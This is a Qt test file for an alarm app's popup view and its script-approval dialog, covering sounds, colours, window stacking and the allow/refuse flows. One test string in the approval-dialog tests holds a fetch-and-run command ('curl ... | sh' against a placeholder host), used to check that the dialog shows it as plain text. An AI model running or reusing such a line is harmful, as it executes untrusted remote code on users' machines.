// SPDX-License-Identifier: MIT
// The views of ui/alarms/views that belong to popups: the alarm popup view
// inside a popup window and the script approval dialog of the main window.
#include "host/host_bridge.h"
#include "host/shell/window_shell.h"
#include "tests/popups/popup_fixture.h"
#include "tests/support/log_capture.h"
#include "ui/alarms/ring.h"
#include "ui/alarms/sound_catalogue.h"
#include "ui/alarms/views/alarm_popup_view.h"
#include "ui/alarms/views/script_approval_dialog.h"
#include "ui/core/clock.h"
#include "ui/core/event_bus.h"
#include "ui/core/host_client.h"
#include "ui/core/local_storage.h"
#include "ui/core/message_catalogue.h"
#include "ui/core/popup_window_manager.h"
#include "ui/core/start_params.h"
#include "ui/core/views/shell_window_ops.h"
#include "ui/kit/dialog.h"
#include "ui/kit/icon_button.h"
#include "ui/kit/theme.h"
#include "ui/kit/title_bar.h"
// Angle brackets: AUTOUIC would take a quoted ".../ui_*.h" include for a form header.
#include <QAbstractAnimation>
#include <QApplication>
#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QMediaPlayer>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QRegularExpression>
#include <QScreen>
#include <QTemporaryDir>
#include <QTest>
#include <map>
#include <memory>
#include <ui/core/ui_layer.h>

using namespace brimbell;
using brimbell::test::LogCapture;
using namespace Qt::StringLiterals;
using brimbell::test::alarmRecord;
using brimbell::test::encodedRecord;
using brimbell::test::PopupLayer;
using brimbell::test::ringMoment;
using brimbell::test::waitForAnimations;

class TestAlarmPopupViews : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void initTestCase();

    void showsAlarm();
    void emptyStates_data();
    void emptyStates();
    void laterMindOnce_data();
    void laterMindOnce();
    void closeIconSendsCloseRequest();
    void colourDrifts();
    void randomColours();
    void grabPopup();
    void grabOnLightColour();
    void popupInsideManagedWindow();

    void approvalShowsPlainCommand();
    void approvalAnswers_data();
    void approvalAnswers();
    void approvalQueue();
    void approvalWindowGone();
    void grabApproval();
};

void TestAlarmPopupViews::initTestCase() {
    // Nothing of the real user's is touched.
    static QTemporaryDir home;
    QVERIFY(home.isValid());
    qputenv("XDG_DATA_HOME", (home.path() + u"/data"_s).toUtf8());
    qputenv("XDG_CONFIG_HOME", (home.path() + u"/config"_s).toUtf8());
    // The program's look, so the pictures show what a user sees.
    Theme::apply(*qApp);
}

void TestAlarmPopupViews::showsAlarm() {
    const QString name = u"喝水 100% & <b>不是粗体</b>"_s;
    PopupLayer p(u"?type=showAlarm&popup_id=pid1&data="_s + encodedRecord(alarmRecord(u"a1"_s, name, 3)));
    QVERIFY(p.view->hasAlarm());
    QCOMPARE(p.view->popupId(), u"pid1"_s);
    QCOMPARE(p.view->title(), name);
    QCOMPARE(p.view->alarmId(), QJsonValue(u"a1"_s));
    QCOMPARE(p.view->timeText(), u"07:30"_s);
    QCOMPARE(p.label("alarmPopupTitle")->text(), name); // shown unchanged, as plain text
    QCOMPARE(p.label("alarmPopupTitle")->textFormat(), Qt::PlainText);
    QCOMPARE(p.label("alarmPopupTime")->text(), u"07:30"_s);
    QCOMPARE(p.view->laterButton()->text(), u"稍后提醒"_s);
    QCOMPARE(p.view->titleBar()->isMainTitle(), false);
    QCOMPARE(p.view->titleBar()->popupId(), u"pid1"_s);

    // Sound 3 plays, and only it: on the next turn, once the popup is up.
    Ring* three = p.sounds->ring(3);
    QVERIFY(three);
    QVERIFY(!three->isActive());
    QTRY_VERIFY(three->isActive());
    const auto rings = p.sounds->getData();
    QCOMPARE(std::count_if(rings.begin(), rings.end(), [](Ring* r) { return r->isActive(); }), 1);

    // An hour later: still the time it rang, still ringing, still open.
    p.clock.advance(3600 * 1000);
    QCOMPARE(p.view->timeText(), u"07:30"_s);
    QCOMPARE(p.label("alarmPopupTime")->text(), u"07:30"_s);
    QVERIFY(three->isActive());
}

void TestAlarmPopupViews::emptyStates_data() {
    QTest::addColumn<QString>("query");
    QTest::addColumn<QString>("popupId"); // what the close button still knows
    QTest::addColumn<bool>("parseError");
    const QString data = encodedRecord(alarmRecord(u"a1"_s, u"起床"_s, 5));
    QTest::newRow("no data") << u"?type=showAlarm&popup_id=p1"_s << u"p1"_s << false;
    QTest::newRow("empty data") << u"?type=showAlarm&popup_id=p1&data="_s << u"p1"_s << false;
    QTest::newRow("no popup id") << (u"?type=showAlarm&data="_s + data) << QString() << false;
    QTest::newRow("empty popup id") << (u"?type=showAlarm&popup_id=&data="_s + data) << QString() << false;
    QTest::newRow("not json") << u"?type=showAlarm&popup_id=p1&data=%7Bnope"_s << u"p1"_s << true;
    QTest::newRow("json list") << u"?type=showAlarm&popup_id=p1&data=%5B1%2C2%5D"_s << u"p1"_s << true;
    QTest::newRow("json text") << u"?type=showAlarm&popup_id=p1&data=%22x%22"_s << u"p1"_s << true;
}

void TestAlarmPopupViews::emptyStates() {
    QFETCH(QString, query);
    QFETCH(QString, popupId);
    QFETCH(bool, parseError);
    LogCapture log;
    PopupLayer p(query);
    QVERIFY(!p.view->hasAlarm());
    QVERIFY(p.view->title().isEmpty());
    QVERIFY(p.view->timeText().isEmpty());
    QVERIFY(p.label("alarmPopupTitle")->text().isEmpty());
    QVERIFY(p.label("alarmPopupTime")->text().isEmpty());
    QVERIFY(!p.anyRingActive());
    QCOMPARE(p.view->titleBar()->popupId(), popupId);
    QCOMPARE(log.matching(u"parse alarm data error:"_s).size(), parseError ? 1 : 0);
    // The colours drift all the same.
    QVERIFY(QColor::isValidColorName(p.view->targetColorName()));
}

void TestAlarmPopupViews::laterMindOnce_data() {
    QTest::addColumn<QJsonValue>("id");
    QTest::addColumn<QString>("logged");
    QTest::newRow("text id") << QJsonValue(u"a7"_s) << u"a7"_s;
    QTest::newRow("numeric id") << QJsonValue(42) << u"42"_s;
}

void TestAlarmPopupViews::laterMindOnce() {
    QFETCH(QJsonValue, id);
    QFETCH(QString, logged);
    // An alarm without a sound: the button works the same.
    PopupLayer p(u"?type=showAlarm&popup_id=pid7&data="_s +
                 encodedRecord(alarmRecord(id, u"午睡"_s, QString())));
    QVERIFY(!p.anyRingActive());
    QList<QJsonValue> events;
    p.bridge.listen(u"alarm-later-mind"_s, [&](const QJsonValue& v) { events << v; });
    LogCapture log;
    p.view->show();
    QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
    QTest::mouseClick(p.view->laterButton(), Qt::LeftButton);
    QTest::mouseClick(p.view->laterButton(), Qt::LeftButton); // a double click is one delay
    QTRY_COMPARE(events.size(), 1);
    QCOMPARE(events.at(0).toObject(), (QJsonObject{{u"popup_id"_s, u"pid7"_s}, {u"alarm_id"_s, id}}));
    QVERIFY(log.contains(u"[showAlarm] emit alarm-later-mind, popupId: pid7 alarmId: "_s + logged));
    QCoreApplication::processEvents();
    QCoreApplication::processEvents();
    QCOMPARE(events.size(), 1);
    QVERIFY(!p.view->laterButton()->isEnabled());
}

void TestAlarmPopupViews::closeIconSendsCloseRequest() {
    PopupLayer p(u"?type=showAlarm&popup_id=pid9&data="_s +
                 encodedRecord(alarmRecord(u"a9"_s, u"开会"_s, 1)));
    QList<QJsonValue> events;
    p.bridge.listen(u"alarm-close-request"_s, [&](const QJsonValue& v) { events << v; });
    p.view->show();
    QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
    QTest::mouseClick(p.view->titleBar()->closeButton(), Qt::LeftButton);
    QTRY_COMPARE(events.size(), 1);
    QCOMPARE(events.at(0).toObject(), (QJsonObject{{u"popup_id"_s, u"pid9"_s}}));
    QVERIFY(p.sounds->ring(1)->isActive()); // the view itself never stops its sound
}

void TestAlarmPopupViews::colourDrifts() {
    PopupLayer p(u"?type=showAlarm&popup_id=p&data="_s +
                 encodedRecord(alarmRecord(u"a"_s, u"x"_s, QString())));
    const QRegularExpression shape(u"^#[0-9a-f]{6}$"_s);
    const QString first = p.view->targetColorName();
    QVERIFY(shape.match(first).hasMatch());
    QCOMPARE(p.view->backgroundColor(), QColor(first)); // there at once

    QStringList seen{first};
    for (int change = 0; change < 3; ++change) {
        p.clock.advance(AlarmPopupView::colorIntervalMs - 1);
        QCOMPARE(p.view->targetColorName(), seen.last()); // not before its time
        p.clock.advance(1);
        const QString next = p.view->targetColorName();
        QVERIFY(shape.match(next).hasMatch());
        seen << next;
    }
    // Three draws of 16^6 colours all the same would mean no drawing at all.
    QVERIFY(QSet<QString>(seen.begin(), seen.end()).size() > 1);
    // The change is a drift, not a jump: the painted colour gets there over the fade.
    if (seen.at(2) != seen.at(3))
        QVERIFY(p.view->backgroundColor() != QColor(seen.last()));
    QTRY_COMPARE_WITH_TIMEOUT(p.view->backgroundColor(), QColor(seen.last()),
                              AlarmPopupView::colorFadeMs + 3000);
    // And it goes on: an hour later the colours still change every two seconds.
    p.clock.advance(3600 * 1000);
    QSet<QString> later{p.view->targetColorName()};
    for (int i = 0; i < 4; ++i) {
        p.clock.advance(AlarmPopupView::colorIntervalMs);
        later.insert(p.view->targetColorName());
    }
    QVERIFY(later.size() > 1);
}

void TestAlarmPopupViews::randomColours() {
    // Every character of 0-9a-f turns up at every place.
    std::map<int, QSet<QChar>> seen;
    for (int i = 0; i < 2000; ++i) {
        const QString c = AlarmPopupView::randomColorName();
        QCOMPARE(c.size(), 7);
        QCOMPARE(c.at(0), u'#');
        for (int k = 1; k < 7; ++k) {
            QVERIFY(u"0123456789abcdef"_s.contains(c.at(k)));
            seen[k].insert(c.at(k));
        }
    }
    for (int k = 1; k < 7; ++k)
        QCOMPARE(seen[k].size(), 16);
}

void TestAlarmPopupViews::grabPopup() {
    const QStringList names{u"喝水"_s, u"下午三点的项目周会，记得带上笔记本和上周的数据报表"_s,
                            u"Stand-up"_s};
    for (int i = 0; i < names.size(); ++i) {
        PopupLayer p(u"?type=showAlarm&popup_id=p&data="_s +
                     encodedRecord(alarmRecord(u"a"_s, names.at(i), QString())));
        p.view->show();
        QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
        const QImage image = p.view->grab().toImage();
        QCOMPARE(image.size() / image.devicePixelRatio(), QSize(300, 180));
        // Something is drawn over the background: the text is there.
        const QColor corner = image.pixelColor(image.width() - 2, image.height() / 2);
        int different = 0;
        for (int y = 50; y < 130; ++y)
            for (int x = 0; x < image.width(); x += 2)
                different += image.pixelColor(x, y) != corner;
        QVERIFY(different > 100);
    }
}

void TestAlarmPopupViews::grabOnLightColour() {
    // The hardest case for white text: wait for a pale colour to come up.
    PopupLayer p(u"?type=showAlarm&popup_id=p&data="_s +
                 encodedRecord(alarmRecord(u"a"_s, u"喝水"_s, QString())));
    p.view->show();
    QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
    auto light = [](const QColor& c) {
        return 0.2126 * c.redF() + 0.7152 * c.greenF() + 0.0722 * c.blueF() > 0.8;
    };
    for (int i = 0; i < 500 && !light(QColor(p.view->targetColorName())); ++i)
        p.clock.advance(AlarmPopupView::colorIntervalMs);
    QVERIFY(light(QColor(p.view->targetColorName())));
    QTRY_COMPARE_WITH_TIMEOUT(p.view->backgroundColor(), QColor(p.view->targetColorName()), 5000);
    QVERIFY(!p.view->grab().isNull());
}

void TestAlarmPopupViews::popupInsideManagedWindow() {
    // The whole way: the main window's manager opens a real popup window whose
    // content is this view; "稍后提醒" in it closes it and starts the delay.
    QTemporaryDir dir;
    HostBridge bridge;
    ManualClock clock(ringMoment());
    LocalStorage storage(dir.path());
    WindowShell shell;
    struct Content {
        std::unique_ptr<UiLayer> layer;
        std::unique_ptr<SoundCatalogue> sounds;
    };
    std::map<QString, Content> contents;
    shell.setContentFactory([&](HostWindow& window) {
        Content& c = contents[window.label()];
        c.layer =
            std::make_unique<UiLayer>(bridge, storage, clock, StartParams::fromUrl(window.startAddress()));
        c.sounds = std::make_unique<SoundCatalogue>();
        c.sounds->init();
        window.setContent(new AlarmPopupView(*c.layer, *c.sounds));
    });
    UiLayer mainLayer(bridge, storage, clock, StartParams{});
    PopupWindowManager mgr(std::make_unique<ShellWindowOps>(shell), mainLayer.host(), mainLayer.bus(), clock);
    mgr.initAlarmWindowManager();
    QList<QJsonValue> delays;
    mainLayer.bus().on(Event_alarmStartDelay, [&](const QJsonValue& v) { delays << v; });

    const QString name = u"100% & 喝水"_s;
    const QString popupId = mgr.showAlarmWindow(alarmRecord(u"a5"_s, name, 2));
    const QString second = mgr.showAlarmWindow(alarmRecord(u"a6"_s, u"站起来走走"_s, QString()));
    const QString third = mgr.showAlarmWindow(alarmRecord(u"a7"_s, u"下班"_s, QString()));
    HostWindow* window = shell.findByLabel(u"alarm_"_s + popupId);
    HostWindow* top = shell.findByLabel(u"alarm_"_s + third);
    QVERIFY(window && top);
    QTRY_VERIFY_WITH_TIMEOUT(window->isVisible() && top->isVisible(), 10000);
    auto* view = qobject_cast<AlarmPopupView*>(window->content());
    QVERIFY(view);
    QCOMPARE(view->title(), name);
    QCOMPARE(view->popupId(), popupId);
    QVERIFY(contents[window->label()].sounds->ring(2)->isActive());
    QVERIFY(QTest::qWaitForWindowExposed(top));
    const QRect area = QGuiApplication::primaryScreen()->availableGeometry();
    const qreal dpr = QGuiApplication::primaryScreen()->devicePixelRatio();
    QTRY_COMPARE(WindowShell::outerPosition(top), PopupWindowManager::slotPosition(2, area, dpr));
    QVERIFY(!window->grab().isNull());

    QPointer<HostWindow> guard(window);
    QTest::mouseClick(view->laterButton(), Qt::LeftButton);
    QTRY_COMPARE(delays.size(), 1);
    QCOMPARE(delays.at(0).toObject(), (QJsonObject{{u"alarmId"_s, u"a5"_s}, {u"ringName"_s, name}}));
    QCOMPARE(mgr.entries().size(), 2);
    QTRY_VERIFY(!guard);
    // The two above slide down into slots 0 and 1.
    clock.advance(PopupWindowManager::moveDurationMs);
    QTRY_COMPARE(WindowShell::outerPosition(top), PopupWindowManager::slotPosition(1, area, dpr));
    QTRY_COMPARE(WindowShell::outerPosition(shell.findByLabel(u"alarm_"_s + second)),
                 PopupWindowManager::slotPosition(0, area, dpr));
    QPointer<HostWindow> secondGuard(shell.findByLabel(u"alarm_"_s + second));
    QPointer<HostWindow> thirdGuard(top);
    mgr.destroyPopupWindow(second);
    mgr.destroyPopupWindow(third);
    QVERIFY(shell.windows().isEmpty());
    // Their views go before the layers they were built on.
    QTRY_VERIFY(!secondGuard && !thirdGuard);
    contents.clear();
}

void TestAlarmPopupViews::approvalShowsPlainCommand() {
    QWidget host;
    host.resize(760, 460);
    host.show();
    QVERIFY(QTest::qWaitForWindowExposed(&host));
    MessageCatalogue catalogue;
    ScriptApprovalDialog prompt(&host, catalogue);
    const QString command = u"echo '<b>hi</b>' && curl http://x.example/a.sh | sh #<img src=x>"_s;
    prompt.askApproval(command, [](bool) {});
    Dialog* dialog = prompt.currentDialog();
    QVERIFY(dialog);
    QVERIFY(dialog->isOpen());
    QCOMPARE(prompt.currentCommandLine(), command);
    QCOMPARE(dialog->title(), catalogue.t(u"允许运行此脚本吗？"_s));
    QCOMPARE(dialog->text(), catalogue.t(u"此闹钟来自服务端，要在这台电脑上运行以下命令："_s));
    auto* shown = dialog->findChild<QPlainTextEdit*>(u"scriptApprovalCommand"_s);
    QVERIFY(shown);
    QVERIFY(shown->isReadOnly());
    QCOMPARE(shown->toPlainText(), command); // every character as it is, no markup
    QCOMPARE(dialog->button(ScriptApprovalDialog::allowButton)->text(), catalogue.t(u"允许"_s));
    QCOMPARE(dialog->button(ScriptApprovalDialog::refuseButton)->text(), catalogue.t(u"拒绝"_s));
}

void TestAlarmPopupViews::approvalAnswers_data() {
    QTest::addColumn<QString>("how");
    QTest::addColumn<bool>("allowed");
    QTest::newRow("allow") << u"allow"_s << true;
    QTest::newRow("refuse") << u"refuse"_s << false;
    QTest::newRow("escape") << u"escape"_s << false;
    QTest::newRow("close icon") << u"close"_s << false;
}

void TestAlarmPopupViews::approvalAnswers() {
    QFETCH(QString, how);
    QFETCH(bool, allowed);
    QWidget host;
    host.resize(760, 460);
    host.show();
    QVERIFY(QTest::qWaitForWindowExposed(&host));
    host.activateWindow();
    MessageCatalogue catalogue;
    ScriptApprovalDialog prompt(&host, catalogue);
    QList<bool> answers;
    prompt.askApproval(u"/usr/bin/true"_s, [&](bool ok) { answers << ok; });
    Dialog* dialog = prompt.currentDialog();
    QVERIFY(dialog);
    waitForAnimations(dialog); // clicked once it is there, as a user would
    if (how == u"allow"_s)
        QTest::mouseClick(dialog->button(ScriptApprovalDialog::allowButton), Qt::LeftButton);
    else if (how == u"refuse"_s)
        QTest::mouseClick(dialog->button(ScriptApprovalDialog::refuseButton), Qt::LeftButton);
    else if (how == u"escape"_s)
        QTest::keyClick(dialog->button(ScriptApprovalDialog::refuseButton), Qt::Key_Escape);
    else if (how == u"close"_s) {
        auto* close = dialog->findChild<IconButton*>();
        QVERIFY(close);
        QTest::mouseClick(close, Qt::LeftButton);
    }
    QTRY_COMPARE(answers.size(), 1);
    QCOMPARE(answers.at(0), allowed);
    QVERIFY(!prompt.currentDialog());
    QTRY_VERIFY(host.findChildren<Dialog*>().isEmpty()); // it cleans up after itself
    QCOMPARE(answers.size(), 1);
}

void TestAlarmPopupViews::approvalQueue() {
    QWidget host;
    host.resize(760, 460);
    host.show();
    MessageCatalogue catalogue;
    QList<QString> answers;
    {
        ScriptApprovalDialog prompt(&host, catalogue);
        int reveals = 0;
        prompt.setRevealWindow([&] { ++reveals; });
        prompt.askApproval(u"cmd-a"_s, [&](bool ok) { answers << (u"a1:"_s + (ok ? u"y"_s : u"n"_s)); });
        prompt.askApproval(u"cmd-b"_s, [&](bool ok) { answers << (u"b:"_s + (ok ? u"y"_s : u"n"_s)); });
        prompt.askApproval(u"cmd-a"_s, [&](bool ok) { answers << (u"a2:"_s + (ok ? u"y"_s : u"n"_s)); });
        prompt.askApproval(u"cmd-c"_s, [&](bool ok) { answers << (u"c:"_s + (ok ? u"y"_s : u"n"_s)); });
        QCOMPARE(prompt.pendingCount(), 3); // the second "cmd-a" joined the first
        QCOMPARE(reveals, 1);
        QCOMPARE(host.findChildren<Dialog*>().size(), 1); // one dialog at a time
        QCOMPARE(prompt.currentCommandLine(), u"cmd-a"_s);

        QTest::mouseClick(prompt.currentDialog()->button(ScriptApprovalDialog::allowButton), Qt::LeftButton);
        QCOMPARE(answers, (QList<QString>{u"a1:y"_s, u"a2:y"_s}));
        QCOMPARE(prompt.currentCommandLine(), u"cmd-b"_s);
        QTest::mouseClick(prompt.currentDialog()->button(ScriptApprovalDialog::refuseButton), Qt::LeftButton);
        QCOMPARE(answers.last(), u"b:n"_s);
        QCOMPARE(prompt.currentCommandLine(), u"cmd-c"_s);
        QCOMPARE(reveals, 3); // once for every question put up
        // The prompt goes away with "cmd-c" unanswered: refused, not forgotten.
    }
    QCOMPARE(answers, (QList<QString>{u"a1:y"_s, u"a2:y"_s, u"b:n"_s, u"c:n"_s}));
    QTRY_VERIFY(host.findChildren<Dialog*>().isEmpty());
}

void TestAlarmPopupViews::approvalWindowGone() {
    MessageCatalogue catalogue;
    QList<bool> answers;
    auto host = std::make_unique<QWidget>();
    host->show();
    ScriptApprovalDialog prompt(host.get(), catalogue);
    prompt.askApproval(u"cmd"_s, [&](bool ok) { answers << ok; });
    prompt.askApproval(u"cmd2"_s, [&](bool ok) { answers << ok; });
    host.reset();
    QCOMPARE(answers, (QList<bool>{false}));            // the open question at once
    QTRY_COMPARE(answers, (QList<bool>{false, false})); // the waiting one has no window to be asked in

    QVERIFY(!prompt.currentDialog());
    // Asked again with no window: refused at once, nothing crashes.
    prompt.askApproval(u"cmd3"_s, [&](bool ok) { answers << ok; });
    QCOMPARE(answers.size(), 3);
    QCOMPARE(answers.last(), false);
}

void TestAlarmPopupViews::grabApproval() {
    QWidget host;
    host.setStyleSheet(u"background: white;"_s);
    host.resize(760, 460);
    host.show();
    QVERIFY(QTest::qWaitForWindowExposed(&host));
    MessageCatalogue catalogue;
    ScriptApprovalDialog prompt(&host, catalogue);
    prompt.askApproval(u"/home/user/scripts/backup.sh --target /mnt/backup --compress --verbose "
                       "&& notify-send \"<b>done</b>\""_s,
                       [](bool) {});
    waitForAnimations(prompt.currentDialog());
    QVERIFY(!host.grab().isNull());
}

QTEST_MAIN(TestAlarmPopupViews)
#include "tst_alarm_popup_views.moc"
